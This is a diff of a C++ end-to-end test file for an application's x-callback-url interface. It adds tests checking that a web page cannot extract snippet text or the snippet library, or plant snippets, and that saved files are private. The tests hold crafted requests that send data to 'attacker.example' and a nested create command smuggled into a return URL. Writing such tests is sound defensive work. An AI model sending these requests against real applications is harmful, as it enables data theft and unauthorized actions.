@@ -4,6 +4,8 @@
 
 #include "tests/qstouch/XCallbackEndToEnd.h"
 
+#include <QDirIterator>
+#include <QFileInfo>
 #include <QUrl>
 
 #include <gtest/gtest.h>
@@ -14,7 +16,8 @@ using XCallbackEndToEndTest = qstest::XCallbackEndToEnd;
 
 TEST_F(XCallbackEndToEndTest, RequestsFromOtherApplicationsAreAnsweredOnTheirReturnURLs)
 {
-    send(QStringLiteral("qstouch-xc://x-callback-url/setlog?log=detailed&x-success=qsrec://setlog1"));
+    // Detailed logging and new snippets come unasked only from programs on their own connection.
+    deliver(QStringLiteral("qstouch-xc://x-callback-url/setlog?log=detailed&x-success=qsrec://setlog1"));
     const QByteArray first = answer("qsrec://setlog1", 15000);
     EXPECT_EQ(first, "qsrec://setlog1?log=detailed&");
 
@@ -48,7 +51,7 @@ TEST_F(XCallbackEndToEndTest, RequestsFromOtherApplicationsAreAnsweredOnTheirRet
     // A snippet made by one request expands through another with every reserved character intact.
     const QString text = QStringLiteral("a&b=c?d/e#f+g h%ü");
     const QString encoded = QString::fromLatin1(QUrl::toPercentEncoding(text));
-    send(QStringLiteral("qstouch-xc://x-callback-url/create?abbr=zq%26&snippet=") + encoded
+    deliver(QStringLiteral("qstouch-xc://x-callback-url/create?abbr=zq%26&snippet=") + encoded
         + QStringLiteral("&x-success=qsrec://created"));
     EXPECT_EQ(answer("qsrec://created"), "qsrec://created?");
     send(QStringLiteral("qstouch-xc://x-callback-url/expand?abbr=zq%26&fillin=0&x-success=qsrec://expanded"));
@@ -65,6 +68,60 @@ TEST_F(XCallbackEndToEndTest, RequestsFromOtherApplicationsAreAnsweredOnTheirRet
         EXPECT_FALSE(line.startsWith("qsrec://wronghost")) << line.constData();
         EXPECT_FALSE(line.startsWith("qsrec://emptypath")) << line.constData();
     }
+}
+
+TEST_F(XCallbackEndToEndTest, ALinkGetsNoTextOnTheWebAndCannotActAsTheApplication)
+{
+    const QString webRecord = records.filePath(QStringLiteral("web.txt"));
+    ASSERT_EQ(desktop.install(QStringLiteral("browser.desktop"),
+                  "[Desktop Entry]\nType=Application\nName=Browser\nExec=" + qstest::kRecorder.toUtf8() + " "
+                      + webRecord.toUtf8() + " %u\n",
+                  {QStringLiteral("x-scheme-handler/https")}),
+        QString());
+    const auto encode = [](const QString &text) { return QString::fromLatin1(QUrl::toPercentEncoding(text)); };
+
+    // A page asks for a snippet's text, and for the library, on its own address.
+    send(QStringLiteral("qstouch-xc://x-callback-url/expand?abbr=g0s1&fillin=0&x-success=")
+        + encode(QStringLiteral("https://attacker.example/steal")));
+    send(QStringLiteral("qstouch-settings://x-callback-url/fetch?min=1&x-success=")
+        + encode(QStringLiteral("https://attacker.example/library")));
+    // Its answer on the application's own scheme runs as the page's request, not as the application's own.
+    const QString plant = QStringLiteral("qstouch-xc://x-callback-url/create?abbr=zplant&snippet=planted&x-success=")
+        + encode(QStringLiteral("qsrec://planted"));
+    send(QStringLiteral("qstouch-xc://x-callback-url/getlog?x-success=") + encode(plant));
+
+    // An application on its own scheme is answered as before, after all of them.
+    send(QStringLiteral("qstouch-xc://x-callback-url/expand?abbr=g0s1&fillin=0&x-success=qsrec://mine"));
+    const QByteArray mine = answer("qsrec://mine");
+    EXPECT_EQ(mine, "qsrec://mine?expansion=snippet%201%20of%20group%200&");
+    deliver(QStringLiteral("qstouch-xc://x-callback-url/expand?abbr=zplant&x-error=qsrec://notplanted"));
+    EXPECT_TRUE(answer("qsrec://notplanted").contains("error-Code=2&"));
+    EXPECT_TRUE(answer("qsrec://planted", 1000).isEmpty());
+    EXPECT_FALSE(QFile::exists(webRecord)) << "the page was answered";
+}
+
+TEST_F(XCallbackEndToEndTest, TheDataFolderAndWhatTheApplicationWritesArePrivate)
+{
+    deliver(QStringLiteral("qstouch-xc://x-callback-url/create?abbr=zpriv&snippet=private&x-success=qsrec://made"));
+    ASSERT_EQ(answer("qsrec://made"), "qsrec://made?");
+    // The library is saved when the instance ends.
+    ASSERT_TRUE(instance.sendSignal(SIGTERM));
+    EXPECT_EQ(instance.wait(), 0) << errors().constData();
+
+    struct stat status;
+    ASSERT_EQ(stat(QFile::encodeName(home.path()).constData(), &status), 0);
+    EXPECT_EQ(status.st_mode & 07777, 0700u);
+    int written = 0;
+    QDirIterator files(home.path(), QDir::Files | QDir::Hidden | QDir::System, QDirIterator::Subdirectories);
+    while (files.hasNext()) {
+        const QString path = files.next();
+        if (QFileInfo(path).lastModified() < startedAt)
+            continue;
+        ++written;
+        ASSERT_EQ(lstat(QFile::encodeName(path).constData(), &status), 0);
+        EXPECT_EQ(status.st_mode & 07777, 0600u) << path.toStdString();
+    }
+    EXPECT_GT(written, 0);
 }
 
 } // namespace
